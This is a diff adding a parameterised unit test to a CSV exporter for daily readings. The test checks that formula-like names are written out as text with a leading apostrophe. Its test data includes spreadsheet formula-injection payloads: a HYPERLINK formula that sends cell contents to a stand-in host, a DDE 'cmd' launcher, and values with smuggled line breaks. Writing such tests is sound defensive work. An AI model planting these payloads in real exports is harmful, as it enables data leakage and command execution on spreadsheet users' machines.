@@ -50,6 +50,25 @@ describe('dayCsv', () => {
     expect(text.split('\r\n')[1]).toBe('2026-12-19,08:02:00,"","",3,,50,1013,87');
   });
 
+  it.each([
+    ['=HYPERLINK("http://x.example/?"&A1,"open")KVT ZPA700'],
+    ['+1+cmd|/C calc!A0'],
+    ['-2+3'],
+    ['@SUM(1+1)'],
+    ['\t=1+1'],
+    ['\r=1+1'],
+    ['=1+1\r\nKVT ZPA700'],
+  ])(
+    'writes a name that a spreadsheet would run, %j, as text with a leading apostrophe',
+    (name) => {
+      const text = dayCsv([row({ name, temp: -3.5 })]);
+      const [back] = parsed(text);
+      expect(back?.name).toBe(`'${name}`);
+      // Numbers are not texts: a frosty reading stays a number.
+      expect(back?.temp).toBe('-3.5');
+    },
+  );
+
   it('writes the header alone for a day without rows', () => {
     expect(dayCsv([])).toBe(DAY_CSV_COLUMNS.join(',') + '\r\n');
   });
